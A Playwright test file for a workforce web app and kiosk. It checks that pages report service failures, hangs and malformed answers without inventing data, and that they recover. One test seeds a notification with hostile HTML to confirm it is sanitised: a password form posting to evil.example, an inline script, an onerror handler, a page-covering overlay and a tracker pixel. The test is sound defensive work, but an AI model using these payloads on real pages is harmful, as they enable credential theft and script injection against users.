/*
 * Browser tests of what the web pages and the kiosk show when the service fails, hangs or answers
 * in the wrong shape, and of how they recover. Most are generated in loops over `ANSWERS`: seed
 * the user in English, set a fault on one read, open the page, check that the failure is told,
 * then clear the faults and wait for the real content. A fault holds until it is cleared, unless
 * it is set with `once`, so clearing it is what makes recovery possible. The remaining tests cover
 * a dropped socket and the markup allowed in a notification.
 */
import type { Page } from '@playwright/test';
import { test, expect, type Service } from './support/fixtures';
import { appPath, HOME_PATH } from './support/appPaths';
import { REPORT_TIPS_SEEN } from './support/web';
import { seedNotifications, signInOnWeb, waitForSocket } from './webHelpers';
import { EMPLOYEES, banner, requestsTo, setUpKiosk, swipe } from './kioskHelpers';

test.use({ edition: 'user' });

/**
 * It is served with status 200, so only the body tells that this is not an answer of the service.
 */
const PORTAL_PAGE = '<!doctype html><html><body><h1>Sign in to the guest Wi-Fi</h1></body></html>';
/** The web's time limit of a read, and a little over: a hung read has ended by then. */
const READ_LIMIT_MS = 20_000;

/**
 * `name` goes into the test's title, and `fault` is spread into the call that sets the fault.
 */
type Answer = { name: string; fault: { status?: number; body?: unknown; delay?: number } };

/**
 * The hang lasts 120 seconds, six times the 20 of `READ_LIMIT_MS`, so the page's own limit ends
 * the read long before an answer comes. The object is a wrong shape for a read that expects a
 * list; the page tests swap it for a list where a record is expected.
 */
const ANSWERS: Answer[] = [
  { name: 'a 500', fault: { status: 500 } },
  { name: 'a web page', fault: { status: 200, body: PORTAL_PAGE } },
  { name: 'an object', fault: { status: 200, body: { results: [] } } },
  { name: 'a hang', fault: { delay: 120_000 } },
];

const FAILURE = 'Could not load the data.';
/** Texts that would pass a failure off as a fact. */
const INVENTED = [/NaN/, /\bNo data\b/, /No results (were )?found/, /No saved reports/, /No shifts/, /\b100 ?%/];

/**
 * The text is read once, without retrying, so call this only after the failure is on screen. On a
 * page still loading it would pass without having checked anything. The region must match a single
 * element.
 */
async function expectNothingInvented(page: Page, region = 'body'): Promise<void> {
  const text = await page.locator(region).innerText();
  for (const pattern of INVENTED) expect(text).not.toMatch(pattern);
}

/**
 * The checks match English texts, so this has to run before the page loads the user. The language
 * is set both on the employee and in the preferences.
 */
async function asEnglish(service: Service, empid: number): Promise<void> {
  await service.control('seed', { employees: [{ empid, language: 'en', preferences: { language: 'en', ...REPORT_TIPS_SEEN } }] });
}

test.describe('start-up with the service failing', () => {
  // Two reads by four answers give eight tests.
  for (const path of ['users/me/', 'tasksettings/']) {
    for (const answer of ANSWERS) {
      test(`"${path}" answering ${answer.name}: the cannot-be-reached screen, then the signed-in page by itself`, async ({ page, service }) => {
        // With a hang the waits below may take 30 seconds for the screen and 20 more for the
        // return.
        if (answer.fault.delay) test.setTimeout(90_000);
        await asEnglish(service, 1002);
        await signInOnWeb(page, 'john', 'demo-1002');
        // The fault is set after the sign-in, which needs a working service; the reload then
        // repeats the start-up reads and meets it.
        await service.fault({ path, method: 'GET', ...answer.fault });
        await page.reload();
        if (answer.fault.delay) await expect(page.locator('.OrvexLoader')).toBeVisible();
        const unreachable = page.getByRole('heading', { name: 'The service cannot be reached' });
        await expect(unreachable).toBeVisible({ timeout: READ_LIMIT_MS + 10_000 });
        // Never the sign-in page, as if the user were signed out.
        await expect(page.locator('.OldLogin')).toHaveCount(0);
        await expect(page.getByRole('button', { name: 'Try again' })).toBeVisible();
        await service.control('clear-faults');
        // The screen tries again by itself: nobody presses anything.
        await expect(page.getByRole('button', { name: 'Clock in' })).toBeVisible({ timeout: 20_000 });
        // The user comes back to the home page, without another sign-in.
        expect(new URL(page.url()).pathname).toBe(HOME_PATH);
      });
    }
  }

  // A 401 is an answer about the session and not an outage, so here the sign-in page is right,
  // where the tests above forbid it.
  test('a refused session (401) is signed out: the sign-in page, not the cannot-be-reached screen', async ({ page, service }) => {
    await signInOnWeb(page, 'john', 'demo-1002');
    await service.fault({ path: 'users/me/', method: 'GET', status: 401, body: { detail: 'Invalid token.' } });
    await page.goto(appPath(''));
    await expect(page.locator('.OldLogin')).toBeVisible();
    await expect(page.getByText('The service cannot be reached')).toHaveCount(0);
  });
});

/**
 * A row of `PAGES`: which page to open, which of its reads to fail, and how to recognise its
 * content. The optional fields narrow the checks where a page has several reads or lists.
 */
type PageCase = {
  name: string;
  path: string;
  /** The read that fills the page, as the fault names it. */
  read: string;
  /** The read answers one record: a list is its wrong shape (an object is a list read's). */
  record?: boolean;
  /** Where the read's data is drawn, when other parts of the page hold lists of their own (a select's menu). */
  region?: string;
  /** The part of the page the read fills, when other parts draw from the same read and fail with it. */
  within?: string;
  /** What the user does on the page before the read is made (a report's Submit). */
  open?: (page: Page) => Promise<void>;
  /** What the page shows once the read is answered. */
  loaded: (page: Page) => ReturnType<Page['locator']>;
  /**
   * Sign-in name, password and employee number, in that order. A row without it uses `SIGGI`.
   */
  user?: [string, string, number];
};

/**
 * Name and number must belong to the same account: the language is seeded by the number, the
 * sign-in goes by the name.
 */
const HELGA: [string, string, number] = ['helga', 'demo-2001', 2001];
const SIGGI: [string, string, number] = ['siggi', 'demo-1005', 1005];
const JOHN: [string, string, number] = ['john', 'demo-1002', 1002];

/**
 * `loaded` must point at something drawn only from the row's read. It is checked as hidden while
 * the read fails and as visible after the retry, so a heading that is there in both cases would
 * break the test.
 */
const PAGES: PageCase[] = [
  {
    name: 'front page',
    path: 'frontpage/',
    read: 'frontpage/keynumbers/',
    record: true,
    loaded: (page) => page.locator('.KeyNumbers__number').first(),
  },
  {
    name: 'dashboard',
    path: 'dashboard/',
    read: 'arrdepsstats/',
    record: true,
    loaded: (page) => page.locator('.Dashboard .Approved-label'),
  },
  {
    name: 'administration settings',
    path: 'admin/timesheet',
    read: 'useradmin/',
    loaded: (page) => page.locator('.UserAdminPage h1'),
  },
  {
    name: 'employee list',
    path: 'admin/employees',
    read: 'employees/',
    loaded: (page) => page.locator('.EmployeeView__table .lumvesterTable-row').first(),
  },
  {
    name: 'timesheet',
    path: 'timesheet',
    read: 'arrdeps/',
    loaded: (page) => page.locator('.ShiftReport-body__table .lumvesterTable-row').first(),
  },
  {
    name: 'calendar',
    path: 'timesheet/calendar/',
    read: 'shiftplan/predefined_shifts/',
    region: '.ShiftPicker',
    // The first section holds the shift templates; the roll templates below come from another read.
    loaded: (page) => page.locator('.ShiftPicker__picker__section').first().locator('.ShiftPicker__picker__section-content__item').first(),
    user: HELGA,
  },
  {
    name: 'home page, tasks',
    path: 'home/start/',
    read: 'taskregistrations/',
    // Without the running task a "Start Task" would start a second one beside it.
    loaded: (page) => page.locator('.TaskActions__buttons'),
    user: JOHN,
  },
  {
    name: 'home page, shifts',
    path: 'home/shifts/',
    read: 'shifts/',
    // A page of shifts is a record holding the list.
    record: true,
    region: '.MyShifts',
    loaded: (page) => page.locator('.MyShifts .ShiftComponent').first(),
    user: JOHN,
  },
  {
    name: 'report run',
    path: 'reports/counter/counter/',
    read: 'shiftscounters/',
    // This read goes out only on Submit, by which time the fault is already in place.
    open: (page) => page.getByRole('button', { name: 'Submit' }).click(),
    loaded: (page) => page.locator('.Reports-table .lumvesterTable-body .lumvesterTable-row').first(),
  },
  {
    name: 'dashboard trend chart',
    path: 'dashboard/',
    read: 'trendreportdata/get_data/',
    record: true,
    within: '.Dashboard__sickness-trend',
    // The dashboard has a row above for another read. This one fails only the trend's read, so the
    // message and the retry are looked for inside that section.
    loaded: (page) => page.locator('.Dashboard__sickness-trend .recharts-line-curve').first(),
  },
  {
    name: 'front page, absence requests',
    path: 'frontpage/7',
    read: 'absence_requests/',
    loaded: (page) => page.locator('.AbsenceRequestPage .VacationDataCard').first(),
    user: HELGA,
  },
  {
    name: 'front page, employee absence',
    path: 'frontpage/5',
    read: 'frontpage/rightheader/',
    record: true,
    // The front page's header reads the same answer and says so in its own place.
    within: '.EmployeeAbsencePage',
    loaded: (page) => page.locator('.EmployeeAbsencePage__sectionHeader').first(),
    user: HELGA,
  },
  {
    name: 'presence board',
    path: 'presence',
    read: 'presence/emps/',
    loaded: (page) => page.locator('.PresenceNameCell').first(),
    user: HELGA,
  },
];

test.describe('a page whose main read fails says so, and comes back when the service does', () => {
  for (const target of PAGES) {
    for (const given of ANSWERS) {
      // For a read that answers a record, an object would not be a wrong shape, so an empty list
      // takes its place. The front page, for one, gets a test titled "front page, a list" with
      // `[]` as the body.
      const answer = target.record && given.name === 'an object' ? { name: 'a list', fault: { status: 200, body: [] } } : given;
      test(`${target.name}, ${answer.name}`, async ({ page, service }) => {
        if (answer.fault.delay) test.setTimeout(90_000);
        const [username, password, empid] = target.user ?? SIGGI;
        await asEnglish(service, empid);
        await signInOnWeb(page, username, password);
        await service.fault({ path: target.read, method: 'GET', ...answer.fault });
        await page.goto(appPath(target.path));
        // Does nothing for rows without `open`, whose read starts with the page itself.
        await target.open?.(page);
        const part = page.locator(target.within ?? 'body');
        // The wait is 35 seconds: the 20 of the read limit and 15 to spare.
        await expect(part.getByText(FAILURE)).toBeVisible({ timeout: READ_LIMIT_MS + 15_000 });
        // `toBeHidden` also passes for an element that does not exist yet, so it means something
        // only after the failure has shown.
        await expect(target.loaded(page)).toBeHidden();
        // The narrowest part named by the row is searched. If it names neither, undefined makes
        // the default, the whole body, apply.
        await expectNothingInvented(page, target.region ?? target.within);
        await service.control('clear-faults');
        // Here the user asks again, unlike at start-up, where the screen does so by itself. The
        // faults are cleared first, or the retry would fail too.
        await part.getByRole('button', { name: 'Try again' }).first().click();
        await expect(target.loaded(page)).toBeVisible({ timeout: 15_000 });
        await expect(part.getByText(FAILURE)).toHaveCount(0);
        // The failure was told once, in place: no error dialog beside it.
        await expect(page.getByRole('dialog')).toHaveCount(0);
      });
    }
  }
});

test.describe('the saved reports, their read failing', () => {
  for (const answer of ANSWERS) {
    test(`answered with ${answer.name}: told with "Try again" in the message and the menu, then listed`, async ({ page, service }) => {
      if (answer.fault.delay) test.setTimeout(90_000);
      const [username, password, empid] = SIGGI;
      await asEnglish(service, empid);
      await signInOnWeb(page, username, password);
      await service.fault({ path: 'reportdefinitioncustomization/', method: 'GET', ...answer.fault });
      await page.goto(appPath('reports/'));
      const message = page.getByRole('dialog');
      await expect(message).toContainText('We encountered an error when fetching your saved reports.', { timeout: READ_LIMIT_MS + 15_000 });
      await expect(message.getByRole('button', { name: 'Try again' })).toBeVisible();
      // Escape closes the message without asking again, so the menu is still in its failed state
      // when it is opened below.
      await page.keyboard.press('Escape');
      await expect(page.getByRole('dialog')).toHaveCount(0);
      // The menu says the list failed; it never reads as a company without saved reports.
      const menu = page.locator('#ReportsNavbar');
      await menu.getByRole('button', { name: 'Saved Reports' }).click();
      await expect(menu.getByText(FAILURE)).toBeVisible();
      await expectNothingInvented(page, '#ReportsNavbar');
      await service.control('clear-faults');
      await menu.getByRole('button', { name: 'Try again', exact: true }).click();
      await expect(menu.getByText('Office fortnight')).toBeVisible();
      await expect(menu.getByText(FAILURE)).toHaveCount(0);
    });
  }

  // The other way out of the message: the retry pressed there must also fill the menu, which is
  // opened only afterwards.
  test('"Try again" in the message closes it and asks again', async ({ page, service }) => {
    await asEnglish(service, SIGGI[2]);
    await signInOnWeb(page, SIGGI[0], SIGGI[1]);
    await service.fault({ path: 'reportdefinitioncustomization/', method: 'GET', status: 500 });
    await page.goto(appPath('reports/'));
    const message = page.getByRole('dialog');
    await expect(message).toContainText('We encountered an error when fetching your saved reports.');
    await service.control('clear-faults');
    await message.getByRole('button', { name: 'Try again' }).click();
    await expect(page.getByRole('dialog')).toHaveCount(0);
    const menu = page.locator('#ReportsNavbar');
    await menu.getByRole('button', { name: 'Saved Reports' }).click();
    await expect(menu.getByText('Office fortnight')).toBeVisible();
  });
});

test.describe('the notifications, their read failing', () => {
  for (const answer of ANSWERS) {
    test(`answered with ${answer.name}: no banner while it fails, the banner once the service answers, without a reload`, async ({ page, service }) => {
      // The banner alone may take 75 seconds to come, on top of the sign-in and the failing read.
      test.setTimeout(120_000);
      await asEnglish(service, 1002);
      await seedNotifications(service, 1002, [{ id: 41, type: 3, look: 'info', page: 'any', name: 'Closing early', message: '<p>The office closes at 15:00 on Friday.</p>' }]);
      // Set before the sign-in, so that the first read of the notifications already fails.
      await service.fault({ path: 'usernotifications/', method: 'GET', ...answer.fault });
      await signInOnWeb(page, 'john', 'demo-1002');
      // Waits until the list has been asked for; before that, a missing banner would say nothing
      // about the failure.
      await expect.poll(async () => (await requestsTo(service, 'usernotifications/', 'GET')).length).toBeGreaterThan(0);
      await expect(page.getByRole('button', { name: 'Clock in' })).toBeVisible();
      await expect(page.locator('#OrvexNotificationBanner')).toHaveCount(0);
      await service.control('clear-faults');
      // Nobody presses anything and nothing is reloaded: the list is asked again while it failed.
      await expect(page.locator('#OrvexNotificationBanner')).toContainText('The office closes at 15:00 on Friday.', { timeout: 75_000 });
    });
  }
});

test('the presence board opens its socket again after a drop, without focus, within a minute', async ({ page, service }) => {
  await asEnglish(service, HELGA[2]);
  await signInOnWeb(page, HELGA[0], HELGA[1]);
  await page.goto(appPath('presence'));
  await expect(page.locator('.PresenceNameCell').first()).toBeVisible({ timeout: 15_000 });
  // The socket must be open first, or closing it would test nothing.
  await waitForSocket(service, HELGA[2]);
  // The socket is refused for a while, as a service restarting is.
  await service.fault({ path: '/websocket', status: 503 });
  // The refusal is already in force when the sockets close, so an attempt to reconnect at once
  // fails and a later one is needed.
  await service.control('close-sockets');
  // `JSON.stringify` writes no space after the colon, so the number can be looked for as plain
  // text.
  await expect.poll(async () => JSON.stringify(await service.control('sockets'))).not.toContain(`"empid":${HELGA[2]}`);
  await service.control('clear-faults');
  await expect.poll(async () => JSON.stringify(await service.control('sockets')), { timeout: 60_000 }).toContain(`"empid":${HELGA[2]}`);
});

test('a notification is shown without forms, styles, overlays, scripts or pictures of other hosts', async ({ page, service }) => {
  const errors: string[] = [];
  // Listening starts before the first page opens, so an error thrown while the notification is
  // drawn is caught too.
  page.on('pageerror', (error) => errors.push(error.message));
  await seedNotifications(service, 1002, [
    {
      id: 40,
      type: 0,
      look: 'SIMPLE_OK',
      page: 'any',
      name: 'Security notice',
      message: [
        '<p>Please <b>confirm</b> your account.</p>',
        '<form action="https://evil.example/collect" method="post"><label>Password <input type="password" name="p"></label><button>Confirm</button></form>',
        '<style>html { filter: invert(1) }</style>',
        '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Covered</div>',
        '<script>window.hacked = true</script><img src="x" onerror="window.hacked = true">',
        '<img src="https://tracker.example/pixel.gif" alt="pixel">',
        '<a href="https://example.com/info">More</a>',
      ].join(''),
    },
  ]);
  await signInOnWeb(page, 'john', 'demo-1002');
  const dialog = page.getByRole('dialog', { name: 'Security notice' });
  await expect(dialog).toContainText('Please confirm your account.');
  // Each of these stands in the seeded message, so a count of zero shows that it was taken out and
  // not that it was never there.
  for (const selector of ['form', 'input', 'button:has-text("Confirm")', 'style', 'script', '[onerror]', 'img[src*="tracker.example"]', '[style]']) {
    await expect(dialog.locator(selector)).toHaveCount(0);
  }
  // A style or a fixed box would act on the whole page, so this looks beyond the dialog. The
  // attribute is compared as written, hence the forms with and without a space.
  await expect(page.locator('body style, body [style*="position:fixed"], body [style*="position: fixed"]')).toHaveCount(0);
  await expect(page.locator('html')).not.toHaveCSS('filter', /invert/);
  await expect(dialog.getByRole('link', { name: 'More' })).toHaveAttribute('rel', 'noopener noreferrer');
  // Both the script and the picture's error handler would set this flag, so undefined means that
  // neither ran.
  expect(await page.evaluate(() => (window as { hacked?: boolean }).hacked)).toBeUndefined();
  expect(errors).toEqual([]);
});

test.describe('the kiosk', () => {
  // Overrides the edition set at the top for this group only.
  test.use({ edition: 'kiosk' });

  test('serves the retry of a card at once after a failed lookup', async ({ page, service }) => {
    await setUpKiosk(page, service);
    // `once` lets the first lookup fail and the second through, with nothing to clear between
    // them.
    await service.fault({ path: 'empidlookup/', status: 500, once: true });
    await swipe(page, EMPLOYEES.john.card);
    await expect(banner(page)).toContainText(/Internal server error/);
    // The person does as the banner says, well inside the quiet time that follows a success.
    await page.clock.runFor(3_500);
    await swipe(page, EMPLOYEES.john.card);
    await expect(banner(page)).toContainText(`Welcome, ${EMPLOYEES.john.name}`);
    // One lookup for the failed swipe and one for the retry. A retry swallowed as a repeat would
    // leave one.
    expect(await requestsTo(service, 'empidlookup/')).toHaveLength(2);
  });
});
